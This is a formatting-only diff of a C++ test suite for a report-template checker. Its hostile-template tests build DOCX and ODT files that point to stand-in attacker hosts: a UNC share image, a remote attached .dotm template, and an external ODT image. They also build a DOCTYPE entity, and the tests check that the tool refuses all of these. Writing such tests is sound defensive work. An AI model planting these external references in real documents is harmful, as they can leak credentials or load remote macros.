@@ -27,8 +27,8 @@ const QByteArray WordNamespaces =
 // A paragraph of one run, as Word writes the simplest one.
 QByteArray p(const QByteArray &text)
 {
-    return R"(<w:p w:rsidR="00D51A2C" w:rsidRDefault="00D51A2C"><w:r><w:t xml:space="preserve">)" + text +
-           "</w:t></w:r></w:p>";
+    return R"(<w:p w:rsidR="00D51A2C" w:rsidRDefault="00D51A2C"><w:r><w:t xml:space="preserve">)" +
+           text + "</w:t></w:r></w:p>";
 }
 
 // A table of rows of cells, each cell one paragraph.
@@ -38,7 +38,8 @@ QByteArray table(const QList<QList<QByteArray>> &rows)
     for (const auto &row : rows) {
         xml += R"(<w:tr w:rsidR="00AB12CD">)";
         for (const QByteArray &cell : row)
-            xml += R"(<w:tc><w:tcPr><w:tcW w:w="3000" w:type="dxa"/></w:tcPr>)" + p(cell) + "</w:tc>";
+            xml +=
+                R"(<w:tc><w:tcPr><w:tcW w:w="3000" w:type="dxa"/></w:tcPr>)" + p(cell) + "</w:tc>";
         xml += "</w:tr>";
     }
     return xml + "</w:tbl>";
@@ -46,8 +47,9 @@ QByteArray table(const QList<QList<QByteArray>> &rows)
 
 QByteArray wordPart(const char *root, const QByteArray &content)
 {
-    return R"(<?xml version="1.0" encoding="UTF-8" standalone="yes"?>)" "\n<w:" + QByteArray(root) + " " +
-           WordNamespaces + ">" + content + "</w:" + root + ">";
+    return R"(<?xml version="1.0" encoding="UTF-8" standalone="yes"?>)"
+           "\n<w:" +
+           QByteArray(root) + " " + WordNamespaces + ">" + content + "</w:" + root + ">";
 }
 
 // A .docx of `body` (the content of w:body) and `extra` parts.
@@ -87,12 +89,13 @@ bool writeOdt(const QString &path, const QByteArray &text, const QByteArray &mas
         {{u"mimetype"_s, "application/vnd.oasis.opendocument.text"},
          {u"META-INF/manifest.xml"_s,
           R"(<?xml version="1.0" encoding="UTF-8"?><manifest:manifest xmlns:manifest="urn:oasis:names:tc:opendocument:xmlns:manifest:1.0" manifest:version="1.3"/>)"},
-         {u"content.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-content )" + OdtNamespaces +
+         {u"content.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-content )" +
+                                OdtNamespaces +
                                 R"( office:version="1.3"><office:body><office:text>)" + text +
                                 "</office:text></office:body></office:document-content>"},
-         {u"styles.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-styles )" + OdtNamespaces +
-                               R"( office:version="1.3"><office:master-styles>)" + masterPages +
-                               "</office:master-styles></office:document-styles>"}});
+         {u"styles.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-styles )" +
+                               OdtNamespaces + R"( office:version="1.3"><office:master-styles>)" +
+                               masterPages + "</office:master-styles></office:document-styles>"}});
 }
 
 // Problems of a template, or its refusal as the only line.
@@ -222,14 +225,17 @@ void TestTemplates::wordSplitTagsReadWhole()
     // A text box Word writes twice, as a drawing and as a VML fallback: its
     // paragraph counts once.
     const QByteArray textBox =
-        R"(<w:p><w:r><mc:AlternateContent><mc:Choice Requires="wps"><w:drawing><w:txbxContent>)" + p("{{title}}") +
-        R"(</w:txbxContent></w:drawing></mc:Choice><mc:Fallback><w:pict><w:txbxContent>)" + p("{{title}}") +
+        R"(<w:p><w:r><mc:AlternateContent><mc:Choice Requires="wps"><w:drawing><w:txbxContent>)" +
+        p("{{title}}") +
+        R"(</w:txbxContent></w:drawing></mc:Choice><mc:Fallback><w:pict><w:txbxContent>)" +
+        p("{{title}}") +
         R"(</w:txbxContent></w:pict></mc:Fallback></mc:AlternateContent></w:r></w:p>)";
     const QByteArray header = wordPart("hdr", p("{{engagement.marking}}"));
     {
-        const bool written = writeDocx(u"split.docx"_s, paragraph + textBox, {{u"word/header1.xml"_s, header}},
-                      R"(<Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink" )"
-                      R"(Target="https://example.com/" TargetMode="External"/>)");
+        const bool written = writeDocx(
+            u"split.docx"_s, paragraph + textBox, {{u"word/header1.xml"_s, header}},
+            R"(<Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink" )"
+            R"(Target="https://example.com/" TargetMode="External"/>)");
         QVERIFY(written);
     };
 
@@ -246,8 +252,8 @@ void TestTemplates::wordSplitTagsReadWhole()
     QStringList names;
     for (const Tag &tag : check.tags)
         names << tag.name;
-    QCOMPARE(names, (QStringList{u"client"_s, u"engagement.marking"_s, u"company"_s, u"date"_s, u"title"_s,
-                                 u"engagement.marking"_s}));
+    QCOMPARE(names, (QStringList{u"client"_s, u"engagement.marking"_s, u"company"_s, u"date"_s,
+                                 u"title"_s, u"engagement.marking"_s}));
     QCOMPARE(check.fieldCount, 6);
     QCOMPARE(tokensOf(tpl, check.tags.at(0)).size(), 3); // {{ / cli / ent}}
     QCOMPARE(tokensOf(tpl, check.tags.at(1)).size(), 3); // the inserted piece among them
@@ -284,7 +290,8 @@ void TestTemplates::libreOfficeSplitTagsReadWhole()
     QCOMPARE(tpl.parts.size(), 2);
     const QList<Paragraph> &paragraphs = tpl.parts.at(0).paragraphs;
     QCOMPARE(paragraphs.at(0).text, u"Report for {{client}}"_s);
-    QCOMPARE(paragraphs.at(1).text, u"Dear   {{engagement.contact}},\t{{company}}\n{{#if summary}}"_s);
+    QCOMPARE(paragraphs.at(1).text,
+             u"Dear   {{engagement.contact}},\t{{company}}\n{{#if summary}}"_s);
     QCOMPARE(paragraphs.at(4).where.text(), u"content.xml, table 1, row 1, cell 1"_s);
     QCOMPARE(tpl.parts.at(1).paragraphs.at(0).text, u"{{engagement.marking}}"_s);
     QCOMPARE(check.blockCount, 2);
@@ -300,68 +307,101 @@ void TestTemplates::checkedTemplates_data()
     const QString at1 = u"word/document.xml, paragraph 1: "_s;
 
     QTest::newRow("nested blocks in scope")
-        << p("{{#ratings}}{{rating.name}} ({{rating.count}})") + p("{{#findings}}{{finding.number}}") +
-               p("{{#hosts}}{{host.host}}:{{host.port}}{{/hosts}}{{#references}}{{reference.url}}{{/references}}") +
-               p("{{#finding.cvss}}{{finding.cvss.vector}}{{/finding.cvss}}{{/findings}}{{/ratings}}") +
-               p("{{^findings}}No findings.{{/findings}}{{#if engagement.contact}}{{engagement.contact}}{{/if}}")
+        << p("{{#ratings}}{{rating.name}} ({{rating.count}})") +
+               p("{{#findings}}{{finding.number}}") +
+               p("{{#hosts}}{{host.host}}:{{host.port}}{{/"
+                 "hosts}}{{#references}}{{reference.url}}{{/references}}") +
+               p("{{#finding.cvss}}{{finding.cvss.vector}}{{/finding.cvss}}{{/findings}}{{/"
+                 "ratings}}") +
+               p("{{^findings}}No findings.{{/findings}}{{#if "
+                 "engagement.contact}}{{engagement.contact}}{{/if}}")
         << QStringList();
-    QTest::newRow("rich tag on a text field taken as text") << p("{{{client}}} {{! a note for designers }}")
-                                                               << QStringList();
-    QTest::newRow("spaces inside tags") << p("{{ client }} {{# scope }}{{ entry.host }}{{/ scope }}")
-                                        << QStringList();
+    QTest::newRow("rich tag on a text field taken as text")
+        << p("{{{client}}} {{! a note for designers }}") << QStringList();
+    QTest::newRow("spaces inside tags")
+        << p("{{ client }} {{# scope }}{{ entry.host }}{{/ scope }}") << QStringList();
     QTest::newRow("unknown field")
         << p("Dear {{clinet}}, this report sets out")
-        << QStringList{at1 + u"unknown field {{clinet}} (did you mean client?) near \"Dear {{clinet}}, this report sets…\""_s};
+        << QStringList{
+               at1 +
+               u"unknown field {{clinet}} (did you mean client?) near \"Dear {{clinet}}, this report sets…\""_s};
     QTest::newRow("field out of scope")
         << p("{{finding.title}}")
-        << QStringList{at1 + u"{{finding.title}} is valid only inside {{#findings}}…{{/findings}} near \"{{finding.title}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{finding.title}} is valid only inside {{#findings}}…{{/findings}} near \"{{finding.title}}\""_s};
     QTest::newRow("item of another block")
         << p("{{#scope}}{{host.host}}{{/scope}}")
-        << QStringList{at1 + u"{{host.host}} is valid only inside {{#hosts}}…{{/hosts}} near \"{{#scope}}{{host.host}}{{/scope}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{host.host}} is valid only inside {{#hosts}}…{{/hosts}} near \"{{#scope}}{{host.host}}{{/scope}}\""_s};
     QTest::newRow("block not closed")
         << p("{{#findings}}") + p("{{finding.title}}")
-        << QStringList{at1 + u"{{#findings}} is not closed in word/document.xml ({{/findings}} missing) near \"{{#findings}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{#findings}} is not closed in word/document.xml ({{/findings}} missing) near \"{{#findings}}\""_s};
     QTest::newRow("close without open")
         << p("x") + p("end {{/scope}}")
-        << QStringList{u"word/document.xml, paragraph 2: {{/scope}} closes a block that is not open near \"end {{/scope}}\""_s};
+        << QStringList{
+               u"word/document.xml, paragraph 2: {{/scope}} closes a block that is not open near \"end {{/scope}}\""_s};
     QTest::newRow("crossed blocks")
         << p("{{#scope}}{{#findings}}{{/scope}}{{/findings}}")
-        << QStringList{at1 + u"{{/scope}} closes {{#scope}} while {{#findings}} (word/document.xml, paragraph 1) opened "
-                             u"inside it is still open: blocks cross near \"…scope}}{{#findings}}{{/scope}}{{/findings}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{/scope}} closes {{#scope}} while {{#findings}} (word/document.xml, paragraph 1) "
+               u"opened "
+               u"inside it is still open: blocks cross near \"…scope}}{{#findings}}{{/scope}}{{/findings}}\""_s};
     QTest::newRow("if not closed")
         << p("{{#if summary}}")
-        << QStringList{at1 + u"{{#if summary}} is not closed in word/document.xml ({{/if}} missing) near \"{{#if summary}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{#if summary}} is not closed in word/document.xml ({{/if}} missing) near \"{{#if summary}}\""_s};
     QTest::newRow("no closing braces")
         << p("Dear {{client, welcome")
-        << QStringList{at1 + u"{{ without its closing }} in the same paragraph near \"Dear {{client, welcome\""_s};
+        << QStringList{
+               at1 +
+               u"{{ without its closing }} in the same paragraph near \"Dear {{client, welcome\""_s};
     QTest::newRow("unbalanced braces")
         << p("{{{summary}}")
-        << QStringList{at1 + u"{{{summary}} has unbalanced braces: write {{name}} for text or {{{name}}} for "
-                             u"formatted text near \"{{{summary}}\""_s};
-    QTest::newRow("empty name") << p("{{ }}") << QStringList{at1 + u"{{ }} names no field near \"{{ }}\""_s};
+        << QStringList{
+               at1 +
+               u"{{{summary}} has unbalanced braces: write {{name}} for text or {{{name}}} for "
+               u"formatted text near \"{{{summary}}\""_s};
+    QTest::newRow("empty name") << p("{{ }}")
+                                << QStringList{at1 + u"{{ }} names no field near \"{{ }}\""_s};
     QTest::newRow("characters outside names")
         << p("{{client-name}}")
-        << QStringList{at1 + u"{{client-name}}: a name is letters, digits and _, in parts joined by dots near \"{{client-name}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{client-name}}: a name is letters, digits and _, in parts joined by dots near \"{{client-name}}\""_s};
     QTest::newRow("block written as a field")
         << p("{{findings}}")
-        << QStringList{at1 + u"{{findings}} is a block, not a field: write {{#findings}}…{{/findings}} near \"{{findings}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{findings}} is a block, not a field: write {{#findings}}…{{/findings}} near \"{{findings}}\""_s};
     QTest::newRow("rich field written as text")
         << p("{{summary}}")
-        << QStringList{at1 + u"{{summary}} is formatted text: write {{{summary}}} near \"{{summary}}\""_s};
+        << QStringList{
+               at1 + u"{{summary}} is formatted text: write {{{summary}}} near \"{{summary}}\""_s};
     QTest::newRow("rich field as a block")
         << p("{{#summary}}x{{/summary}}")
-        << QStringList{at1 + u"{{#summary}}: summary is formatted text, not a block; {{#if summary}}…{{/if}} shows "
-                             u"what it holds only when it is set near \"{{#summary}}x{{/summary}}\""_s};
+        << QStringList{at1 +
+                       u"{{#summary}}: summary is formatted text, not a block; {{#if "
+                       u"summary}}…{{/if}} shows "
+                       u"what it holds only when it is set near \"{{#summary}}x{{/summary}}\""_s};
     QTest::newRow("rich field beside text")
         << p("See {{{summary}}}")
-        << QStringList{at1 + u"{{{summary}}} must stand alone in its paragraph, which it replaces with formatted "
-                             u"text near \"See {{{summary}}}\""_s};
+        << QStringList{
+               at1 +
+               u"{{{summary}}} must stand alone in its paragraph, which it replaces with formatted "
+               u"text near \"See {{{summary}}}\""_s};
     QTest::newRow("every problem reported")
         << p("{{a1}} and {{b1}}") + p("{{#findings}}")
-        << QStringList{at1 + u"unknown field {{a1}} near \"{{a1}} and {{b1}}\""_s,
-                       at1 + u"unknown field {{b1}} near \"{{a1}} and {{b1}}\""_s,
-                       u"word/document.xml, paragraph 2: {{#findings}} is not closed in word/document.xml "
-                       u"({{/findings}} missing) near \"{{#findings}}\""_s};
+        << QStringList{
+               at1 + u"unknown field {{a1}} near \"{{a1}} and {{b1}}\""_s,
+               at1 + u"unknown field {{b1}} near \"{{a1}} and {{b1}}\""_s,
+               u"word/document.xml, paragraph 2: {{#findings}} is not closed in word/document.xml "
+               u"({{/findings}} missing) near \"{{#findings}}\""_s};
 }
 
 void TestTemplates::checkedTemplates()
@@ -380,7 +420,8 @@ void TestTemplates::tableBlocks_data()
     QTest::addColumn<bool>("rowLoop");
 
     QTest::newRow("one row repeated")
-        << table({{"No.", "Title"}, {"{{#findings}}{{finding.number}}", "{{finding.title}}{{/findings}}"}})
+        << table({{"No.", "Title"},
+                  {"{{#findings}}{{finding.number}}", "{{finding.title}}{{/findings}}"}})
         << QStringList() << true;
     QTest::newRow("two rows repeated")
         << table({{" {{#findings}}{{finding.number}}", "{{finding.title}}"},
@@ -389,22 +430,28 @@ void TestTemplates::tableBlocks_data()
     QTest::newRow("block inside one cell")
         << table({{"{{#scope}}{{entry.host}}{{/scope}}", "x"}}) << QStringList() << false;
     QTest::newRow("block around a whole table")
-        << p("{{#findings}}") + table({{"{{finding.title}}"}}) + p("{{/findings}}") << QStringList() << false;
+        << p("{{#findings}}") + table({{"{{finding.title}}"}}) + p("{{/findings}}") << QStringList()
+        << false;
     QTest::newRow("across cells")
         << table({{"{{#findings}}{{finding.number}}", "{{/findings}} more", "x"}})
-        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens in row 1, cell 1 and "
-                       u"{{/findings}} closes in row 1, cell 2 of table 1: a block in a table stays in one cell, or "
-                       u"wraps whole rows (opening at the start of a row's first cell, closing at the end of a "
+        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens in row 1, "
+                       u"cell 1 and "
+                       u"{{/findings}} closes in row 1, cell 2 of table 1: a block in a table "
+                       u"stays in one cell, or "
+                       u"wraps whole rows (opening at the start of a row's first cell, closing at "
+                       u"the end of a "
                        u"row's last cell) near \"{{#findings}}{{finding.number}}\""_s}
         << false;
     QTest::newRow("opens outside a table, closes inside")
         << p("{{#findings}}") + table({{"{{/findings}}"}})
-        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{/findings}} closes inside table 1 but "
+        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{/findings}} closes inside "
+                       u"table 1 but "
                        u"{{#findings}} opens outside it (word/document.xml, paragraph 1) near \"{{/findings}}\""_s}
         << false;
     QTest::newRow("opens inside a table, closes outside")
         << table({{"{{#findings}}"}}) + p("{{/findings}}")
-        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens inside table 1 but "
+        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens inside "
+                       u"table 1 but "
                        u"{{/findings}} closes outside it (word/document.xml, paragraph 2) near \"{{#findings}}\""_s}
         << false;
 }
@@ -439,11 +486,14 @@ void TestTemplates::hostileTemplates_data()
         << u"doctype"_s
         << u"refused: has a document type declaration (word/document.xml), which no template part has"_s;
     QTest::newRow("odt picture from outside")
-        << u"odtimage"_s << u"refused: fetches \"http://attacker.example/x.png\" from outside the file (content.xml)"_s;
-    QTest::newRow("oversized part") << u"oversized"_s << u"refused: is larger than 64 MB unpacked"_s;
+        << u"odtimage"_s
+        << u"refused: fetches \"http://attacker.example/x.png\" from outside the file (content.xml)"_s;
+    QTest::newRow("oversized part")
+        << u"oversized"_s << u"refused: is larger than 64 MB unpacked"_s;
     QTest::newRow("fifo") << u"fifo"_s << u"refused: is not a regular file"_s;
     QTest::newRow("not a package") << u"text"_s << u"refused: is not a DOCX or ODT template"_s;
-    QTest::newRow("zip of something else") << u"zip"_s << u"refused: is not a DOCX or ODT template"_s;
+    QTest::newRow("zip of something else")
+        << u"zip"_s << u"refused: is not a DOCX or ODT template"_s;
     QTest::newRow("broken XML")
         << u"broken"_s
         << u"refused: cannot be read (word/document.xml, line 2: Opening and ending tag mismatch.)"_s;
@@ -457,36 +507,42 @@ void TestTemplates::hostileTemplates()
     const QString path = u"hostile"_s;
     if (kind == u"external") {
         {
-        const bool written = writeDocx(path, p("{{client}}"), {},
-                          R"(<Relationship Id="rId5" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" )"
-                          R"(Target="\\attacker\share\logo.png" TargetMode="External"/>)");
-        QVERIFY(written);
-    };
+            const bool written = writeDocx(
+                path, p("{{client}}"), {},
+                R"(<Relationship Id="rId5" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" )"
+                R"(Target="\\attacker\share\logo.png" TargetMode="External"/>)");
+            QVERIFY(written);
+        };
     } else if (kind == u"attached") {
         {
-        const bool written = writeDocx(path, p("{{client}}"),
-                          {{u"word/_rels/settings.xml.rels"_s,
-                            R"(<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
-                            R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" )"
-                            R"(Target="http://attacker.example/t.dotm" TargetMode="External"/></Relationships>)"}});
-        QVERIFY(written);
-    };
+            const bool written = writeDocx(
+                path, p("{{client}}"),
+                {{u"word/_rels/settings.xml.rels"_s,
+                  R"(<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
+                  R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" )"
+                  R"(Target="http://attacker.example/t.dotm" TargetMode="External"/></Relationships>)"}});
+            QVERIFY(written);
+        };
     } else if (kind == u"doctype") {
         {
-        const bool written = docxsupport::writeZip(
-            path, {{u"[Content_Types].xml"_s, "<Types/>"},
-                   {u"word/document.xml"_s,
-                    R"(<?xml version="1.0"?><!DOCTYPE w:document [<!ENTITY x "{{client}}">]>)"
-                    R"(<w:document )" + WordNamespaces + "><w:body>" + p("&x;") + "</w:body></w:document>"}});
-        QVERIFY(written);
-    };
+            const bool written = docxsupport::writeZip(
+                path, {{u"[Content_Types].xml"_s, "<Types/>"},
+                       {u"word/document.xml"_s,
+                        R"(<?xml version="1.0"?><!DOCTYPE w:document [<!ENTITY x "{{client}}">]>)"
+                        R"(<w:document )" +
+                            WordNamespaces + "><w:body>" + p("&x;") + "</w:body></w:document>"}});
+            QVERIFY(written);
+        };
     } else if (kind == u"odtimage") {
         {
-        const bool written = writeOdt(path, R"(<text:p><draw:frame><draw:image xlink:href="http://attacker.example/x.png"/></draw:frame></text:p>)");
-        QVERIFY(written);
-    };
+            const bool written = writeOdt(
+                path,
+                R"(<text:p><draw:frame><draw:image xlink:href="http://attacker.example/x.png"/></draw:frame></text:p>)");
+            QVERIFY(written);
+        };
     } else if (kind == u"oversized") {
-        QVERIFY(writeDocx(path, p("{{client}}"), {{u"word/media/big.bin"_s, QByteArray((64 << 20) + 1, ' ')}}));
+        QVERIFY(writeDocx(path, p("{{client}}"),
+                          {{u"word/media/big.bin"_s, QByteArray((64 << 20) + 1, ' ')}}));
     } else if (kind == u"fifo") {
         QCOMPARE(mkfifo(path.toLocal8Bit().constData(), 0600), 0);
     } else if (kind == u"text") {
@@ -494,9 +550,10 @@ void TestTemplates::hostileTemplates()
     } else if (kind == u"zip") {
         QVERIFY(docxsupport::writeZip(path, {{u"readme.txt"_s, "{{client}}"}}));
     } else if (kind == u"broken") {
-        QVERIFY(docxsupport::writeZip(path, {{u"[Content_Types].xml"_s, "<Types/>"},
-                                             {u"word/document.xml"_s, "<?xml version=\"1.0\"?>\n<w:document " +
-                                                                          WordNamespaces + "><w:body></w:document>"}}));
+        QVERIFY(docxsupport::writeZip(
+            path, {{u"[Content_Types].xml"_s, "<Types/>"},
+                   {u"word/document.xml"_s, "<?xml version=\"1.0\"?>\n<w:document " +
+                                                WordNamespaces + "><w:body></w:document>"}}));
     }
     QCOMPARE(problemsOf(path), QStringList{refusal});
 }
@@ -510,7 +567,7 @@ void TestTemplates::listFields()
     for (int i = 0; i < fields().size(); ++i) {
         const Field &entry = fields().at(i);
         const QString name = QString::fromLatin1(entry.name);
-        const QString tag = entry.kind == FieldKind::Rich ? u"{{{%1}}}"_s.arg(name)
+        const QString tag = entry.kind == FieldKind::Rich    ? u"{{{%1}}}"_s.arg(name)
                             : entry.kind == FieldKind::Field ? u"{{%1}}"_s.arg(name)
                                                              : u"{{#%1}}"_s.arg(name);
         const QStringList columns = lines.at(i).split(u' ', Qt::SkipEmptyParts);
@@ -524,8 +581,11 @@ void TestTemplates::listFields()
 void TestTemplates::checkCommand()
 {
     testsupport::WorkDir dir;
-    QVERIFY(writeDocx(u"good.docx"_s, p("{{client}} {{date}}") + p("{{#findings}}{{finding.title}}{{/findings}}")));
-    QVERIFY(writeOdt(u"good.odt"_s, "<text:p>{{#if summary}}</text:p><text:p>{{{summary}}}</text:p><text:p>{{/if}}</text:p>"));
+    QVERIFY(writeDocx(u"good.docx"_s,
+                      p("{{client}} {{date}}") + p("{{#findings}}{{finding.title}}{{/findings}}")));
+    QVERIFY(writeOdt(
+        u"good.odt"_s,
+        "<text:p>{{#if summary}}</text:p><text:p>{{{summary}}}</text:p><text:p>{{/if}}</text:p>"));
     QVERIFY(writeDocx(u"bad.docx"_s, p("Dear {{clinet}}") + p("{{#scope}}")));
     testsupport::writeFile(u"notes.txt"_s, "{{client}}\n");
     const QStringList files = QDir().entryList(QDir::Files);
@@ -539,8 +599,11 @@ void TestTemplates::checkCommand()
 
     run = tessivar({u"template"_s, u"--check"_s, u"bad.docx"_s});
     QCOMPARE(run.status, 1);
-    QCOMPARE(run.out, u"bad.docx: word/document.xml, paragraph 1: unknown field {{clinet}} (did you mean client?) near \"Dear {{clinet}}\"\n"
-                      u"bad.docx: word/document.xml, paragraph 2: {{#scope}} is not closed in word/document.xml ({{/scope}} missing) near \"{{#scope}}\"\n"_s);
+    QCOMPARE(
+        run.out,
+        u"bad.docx: word/document.xml, paragraph 1: unknown field {{clinet}} (did you mean "
+        u"client?) near \"Dear {{clinet}}\"\n"
+        u"bad.docx: word/document.xml, paragraph 2: {{#scope}} is not closed in word/document.xml ({{/scope}} missing) near \"{{#scope}}\"\n"_s);
 
     run = tessivar({u"template"_s, u"--check"_s, u"notes.txt"_s});
     QCOMPARE(run.status, 1);
